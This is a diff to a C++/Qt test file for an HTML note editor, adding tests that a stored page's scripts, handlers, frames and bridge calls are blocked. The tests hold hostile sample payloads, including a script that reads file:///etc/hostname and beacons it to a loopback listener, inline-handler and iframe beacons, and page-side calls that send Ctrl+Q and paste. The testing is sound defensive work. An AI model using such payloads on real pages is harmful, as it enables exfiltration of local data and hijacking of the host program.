@@ -12,6 +12,8 @@
 #include "widgets/QMsgBox.h"
 #include "widgets/UiResponder.h"
 
+#include <QApplication>
+#include <QClipboard>
 #include <QJSEngine>
 #include <QJsonArray>
 #include <QJsonDocument>
@@ -56,6 +58,69 @@ public:
         return true;
     }
 };
+
+// A database view standing in for the main window's current one: records the commands the
+// bridge runs.
+class _CCommandRecorder : public QWidget
+{
+    Q_OBJECT
+public:
+    QList<int> vCmds;
+    Q_INVOKABLE void execCommand(int nCmd) { vCmds << nCmd; }
+};
+
+// A main window that records the keys it gets and hands out the recording view.
+class _CKeyRecordingMainWnd : public QMainWndBase
+{
+public:
+    QList<int> vKeys;
+    _CCommandRecorder xView;
+    QWidget* dbView(int) const override { return const_cast<_CCommandRecorder*>(&xView); }
+
+protected:
+    bool event(QEvent* pEvent) override
+    {
+        if (pEvent->type() == QEvent::KeyPress)
+            vKeys << static_cast<QKeyEvent*>(pEvent)->key();
+        return QMainWndBase::event(pEvent);
+    }
+};
+
+// A web server on the loopback address that records the path of every request and answers
+// each with a 1x1 PNG: what a hostile page would send its loot to.
+class _CLoopbackRecorder
+{
+public:
+    _CLoopbackRecorder()
+    {
+        m_xServer.listen(QHostAddress::LocalHost);
+        QObject::connect(&m_xServer, &QTcpServer::newConnection, [this]() {
+            QTcpSocket* pSock = m_xServer.nextPendingConnection();
+            QObject::connect(pSock, &QTcpSocket::readyRead, pSock, [this, pSock]() {
+                const QByteArray xReq = pSock->readAll();
+                m_vPaths << QString::fromUtf8(xReq.split(' ').value(1));
+                const QByteArray xPng = imageBytes(1, 1);
+                pSock->write("HTTP/1.0 200 OK\r\nContent-Type: image/png\r\nContent-Length: " + QByteArray::number(xPng.size())
+                             + "\r\n\r\n" + xPng);
+                pSock->disconnectFromHost();
+            });
+        });
+    }
+    bool isListening() const { return m_xServer.isListening(); }
+    QString base() const { return QStringLiteral("http://127.0.0.1:%1").arg(m_xServer.serverPort()); }
+    QStringList m_vPaths;
+
+private:
+    QTcpServer m_xServer;
+};
+
+int countOf(const QString& sText)
+{
+    int n = 0;
+    for (const QString& s : _CLogLines::lines())
+        n += s.contains(sText) ? 1 : 0;
+    return n;
+}
 
 class HtmlEdit : public ::testing::Test
 {
@@ -643,3 +708,166 @@ TEST_F(HtmlEdit, PastedRemoteImagesAreDownloadedAfterThePrompt)
     EXPECT_TRUE(QTest::qWaitFor([&]() { return js(QStringLiteral("document.querySelector('#d img').naturalWidth")).toInt() == 7; }));
 }
 
+
+// A stored page that tries everything a page of someone else's database could: a script as
+// its first element, a script file, inline handlers, a frame and an object, each sending what
+// it finds to a listener. None of it runs; the page's body shows, its remote image still
+// loads (online contents are on), and the editor still edits and saves it.
+TEST_F(HtmlEdit, AStoredPagesOwnScriptsNeverRun)
+{
+    _CLoopbackRecorder xSink;
+    ASSERT_TRUE(xSink.isListening());
+    const QString sBase = xSink.base();
+    ASSERT_TRUE(putFile(*pDb, sItem + QStringLiteral("/evil.js"),
+                        QStringLiteral("new Image().src='%1/file?'+typeof kvx;").arg(sBase).toUtf8()));
+    const QString sSteal = QStringLiteral(
+        "var x=new XMLHttpRequest();try{x.open('GET','file:///etc/hostname',false);x.send();}catch(e){}"
+        "window.g_bRan=1;new Image().src='%1/first?'+typeof kvx+encodeURIComponent(x.responseText);"
+        "if(window.kvx){kvx.notifyKeyDown(81,true,false,false,false);kvx.paste();}").arg(sBase);
+    _CLogLines xLog;
+    ASSERT_TRUE(open(QStringLiteral("<script>%1</script><html><head><script src='evil.js'></script></head>"
+                                    "<body onload=\"new Image().src='%2/onload'\"><p id='p'>Body text</p>"
+                                    "<img id='r' src='%2/remote.png'>"
+                                    "<img src='missing.png' onerror=\"new Image().src='%2/onerror'\">"
+                                    "<a id='a' href=\"javascript:new Image().src='%2/js'\">l</a>"
+                                    "<iframe src='%2/frame'></iframe><object data='%2/object'></object>"
+                                    "<svg><script>new Image().src='%2/svg'</script></svg></body></html>")
+                         .arg(sSteal, sBase)));
+    // Four scripts and two handlers refused, the remote image loaded.
+    EXPECT_TRUE(QTest::qWaitFor([&]() { return countOf(QStringLiteral("Content Security Policy")) >= 6; }, 10000))
+        << _CLogLines::lines().join(QLatin1Char('\n')).toStdString();
+    EXPECT_TRUE(QTest::qWaitFor([&]() { return js(QStringLiteral("document.getElementById('r').naturalWidth")).toInt() == 1; }));
+    EXPECT_TRUE(QTest::qWaitFor([&]() { return js(QStringLiteral("dom.hasSelection !== undefined")).toBool(); }));
+    QTest::mouseClick(pEdit.get(), Qt::LeftButton, Qt::NoModifier,
+                      pEdit->page()->mainFrame()->findFirstElement(QStringLiteral("#a")).geometry().center());
+    QCoreApplication::processEvents();
+    EXPECT_EQ(xSink.m_vPaths, QStringList{QStringLiteral("/remote.png")});
+    EXPECT_FALSE(js(QStringLiteral("window.g_bRan === 1")).toBool());
+    EXPECT_EQ(js(QStringLiteral("document.body.style.display")).toString(), QString());
+    EXPECT_TRUE(pEdit->toPlainText().contains(QStringLiteral("Body text")));
+
+    // Editing: typing, formatting, find, the caret signal and the saved form.
+    caretIn("#p", true);
+    QSignalSpy xSel(pEdit.get(), &QHtmlEditQwk::selectionChanged);
+    pEdit->setBold(true);
+    EXPECT_TRUE(QTest::qWaitFor([&]() { return pEdit->isBold(); }));
+    caretIn("#p");
+    EXPECT_TRUE(xSel.wait(2000));
+    QTest::keyClicks(pEdit.get(), QStringLiteral("Typed "));
+    EXPECT_TRUE(QTest::qWaitFor([&]() { return pEdit->isDirty(); }));
+    EXPECT_TRUE(body().contains(QStringLiteral("Typed"))) << body().toStdString();
+    pEdit->moveToStartOfDoc();
+    EXPECT_TRUE(pEdit->findText(QStringLiteral("Body"), _CFindOptions()));
+    const QString sSaved = pEdit->toHtmlText();
+    EXPECT_TRUE(sSaved.contains(QStringLiteral("Typed"))) << sSaved.toStdString();
+    EXPECT_TRUE(sSaved.contains(QStringLiteral("font-weight: bold"))) << sSaved.toStdString();
+    EXPECT_FALSE(sSaved.contains(QStringLiteral("Content-Security-Policy"))) << sSaved.toStdString();
+    EXPECT_TRUE(sSaved.contains(QStringLiteral("window.g_bRan=1"))); // the note keeps its script as stored
+    g_xOpt.m_bHtmlEditBeautifyHtmlSrc = false;
+    const QString sEngine = pEdit->toHtmlText();
+    g_xOpt.m_bHtmlEditBeautifyHtmlSrc = true;
+    EXPECT_FALSE(sEngine.contains(QStringLiteral("Content-Security-Policy"))) << sEngine.toStdString();
+    EXPECT_TRUE(sEngine.contains(QStringLiteral("Typed")));
+}
+
+// A Markdown page keeps its template's scripts (table of contents, code colouring, the math
+// renderer loading its parts); the HTML written in the document does not run.
+TEST_F(HtmlEdit, AMarkdownPageRunsOnlyTheProgramsScripts)
+{
+    _CLoopbackRecorder xSink;
+    ASSERT_TRUE(xSink.isListening());
+    _CLogLines xLog;
+    const QString sMd = QStringLiteral(
+        "[TOC]\n\n# Head\n\n<script>window.g_bRan=1;new Image().src='%1/md';</script>\n\n"
+        "<img src='none.png' onerror=\"new Image().src='%1/mderr'\">\n\n"
+        "```cpp\nint main() { return 0; }\n```\n\nMath $$x^2$$ here\n")
+                            .arg(xSink.base());
+    ASSERT_TRUE(open(sMd, QStringLiteral("_~_~_notes.md")));
+    EXPECT_TRUE(QTest::qWaitFor([&]() { return js(QStringLiteral("!!document.querySelector('nav.toc')")).toBool(); }));
+    EXPECT_TRUE(QTest::qWaitFor([&]() { return js(QStringLiteral("!!document.querySelector('pre code.hljs')")).toBool(); }));
+    EXPECT_TRUE(QTest::qWaitFor([&]() { return js(QStringLiteral("typeof MathJax !== 'undefined' && !!MathJax.Hub")).toBool(); },
+                                20000))
+        << _CLogLines::lines().join(QLatin1Char('\n')).toStdString();
+    EXPECT_TRUE(QTest::qWaitFor([&]() { return countOf(QStringLiteral("Content Security Policy")) >= 2; }));
+    EXPECT_FALSE(js(QStringLiteral("window.g_bRan === 1")).toBool());
+    EXPECT_EQ(js(QStringLiteral("document.body.style.display")).toString(), QString());
+    EXPECT_TRUE(xSink.m_vPaths.isEmpty()) << xSink.m_vPaths.join(QLatin1Char(' ')).toStdString();
+}
+
+// The bridge stays for the program's page scripts, but what a document's script could do
+// with it, should one ever run, goes nowhere: no main-window shortcut (Ctrl+Q quit the
+// program), no clipboard command without the user in the editor, no file read through
+// the database's own folder or variables, no clipboard read by the page.
+TEST_F(HtmlEdit, TheBridgeRunsNoCommandForAPage)
+{
+    _CKeyRecordingMainWnd xMain;
+    ASSERT_TRUE(putFile(*pDb, sItem + QStringLiteral("/pic.png"), imageBytes(3, 2)));
+    ASSERT_TRUE(open(QStringLiteral("<html><body><p id='p'>x</p></body></html>")));
+    EXPECT_TRUE(js(QStringLiteral("typeof kvx === 'object'")).toBool()); // for the program's scripts
+    // As a document's script would call them, at once after loading.
+    _CLogLines xLog;
+    pEdit->jsEval(QStringLiteral("kvx.notifyKeyDown(81, true, false, false, false);"
+                                 "kvx.notifyKeyDown(87, true, false, false, false);"
+                                 "kvx.notifyKeyDown(27, true, false, false, false);"
+                                 "kvx.paste(); kvx.copy(); kvx.cut();"));
+    EXPECT_TRUE(xMain.vKeys.isEmpty());
+    EXPECT_TRUE(xMain.xView.vCmds.isEmpty());
+    EXPECT_TRUE(xLog.contains(QStringLiteral("Clipboard command refused")));
+    // Escape alone still leaves the editor, as the page scripts may hand it on.
+    pEdit->jsEval(QStringLiteral("kvx.notifyKeyDown(27, false, false, false, false);"));
+    EXPECT_EQ(xMain.vKeys, QList<int>{Qt::Key_Escape});
+
+    // While the user types in the focused editor, the clipboard commands run.
+    pEdit->activateWindow();
+    pEdit->setFocus();
+    ASSERT_TRUE(QTest::qWaitFor([&]() { return pEdit->hasFocus(); }));
+    caretIn("#p");
+    QTest::keyClick(pEdit.get(), Qt::Key_End);
+    pEdit->jsEval(QStringLiteral("kvx.paste(); kvx.copy(); kvx.cut();"));
+    EXPECT_EQ(xMain.xView.vCmds, (QList<int>{15, 14, 13}));
+
+    // The page cannot read the clipboard itself.
+    QApplication::clipboard()->setText(QStringLiteral("clipboard secret"));
+    caretIn("#p");
+    pEdit->jsEval(QStringLiteral("document.execCommand('paste');"));
+    EXPECT_FALSE(body().contains(QStringLiteral("clipboard secret")));
+}
+
+// The local files a page may show: nothing because the database names it (a variable "/",
+// the database's own folder); the page's own entries and the program's files still come.
+TEST_F(HtmlEdit, NoLocalFileThroughTheDatabasesOwnFolderOrVariables)
+{
+    ASSERT_TRUE(writeBytes(xDir.filePath(QStringLiteral("beside.png")), imageBytes(5, 5)));
+    QTemporaryDir xElse;
+    ASSERT_TRUE(writeBytes(xElse.filePath(QStringLiteral("else.png")), imageBytes(6, 6)));
+    ASSERT_TRUE(pDb->setRelaPathVar(QStringLiteral("ROOT"), QStringLiteral("/"), QString()));
+    ASSERT_TRUE(pDb->setRelaPathVar(QStringLiteral("HERE"), xDir.path(), QString()));
+    ASSERT_TRUE(putFile(*pDb, sItem + QStringLiteral("/own.png"), imageBytes(7, 7)));
+    QTemporaryDir xNewFiles; // one of the program's folders
+    ASSERT_TRUE(writeBytes(xNewFiles.filePath(QStringLiteral("prog.png")), imageBytes(8, 8)));
+    g_xOpt.m_sAppPathNewFiles = xNewFiles.path() + QLatin1Char('/');
+    const QStringList vSrc{QStringLiteral("own.png"),
+                           QStringLiteral("file:///${ROOT}") + xElse.filePath(QStringLiteral("else.png")),
+                           QStringLiteral("file:///${HERE}/beside.png"),
+                           QUrl::fromLocalFile(xDir.filePath(QStringLiteral("beside.png"))).toString(),
+                           QStringLiteral("beside.png"), // no redirect beside the database either
+                           QUrl::fromLocalFile(xNewFiles.filePath(QStringLiteral("prog.png"))).toString()};
+    QString sImgs;
+    for (int i = 0; i < vSrc.size(); ++i)
+        sImgs += QStringLiteral("<img id='i%1' src='%2'>").arg(i).arg(vSrc.at(i).toHtmlEscaped());
+    ASSERT_TRUE(open(QStringLiteral("<html><body>%1</body></html>").arg(sImgs)));
+    const auto widthOf = [&](int i) { return js(QStringLiteral("document.getElementById('i%1').naturalWidth").arg(i)).toInt(); };
+    const auto done = [&](int i) { return js(QStringLiteral("document.getElementById('i%1').complete").arg(i)).toBool(); };
+    ASSERT_TRUE(QTest::qWaitFor([&]() {
+        for (int i = 0; i < vSrc.size(); ++i)
+            if (!done(i))
+                return false;
+        return true;
+    }));
+    EXPECT_EQ(widthOf(0), 7);
+    for (int i = 1; i <= 4; ++i)
+        EXPECT_EQ(widthOf(i), 0) << vSrc.at(i).toStdString();
+    EXPECT_EQ(widthOf(5), 8);
+}
+
+#include "QHtmlEditQwk_test.moc"
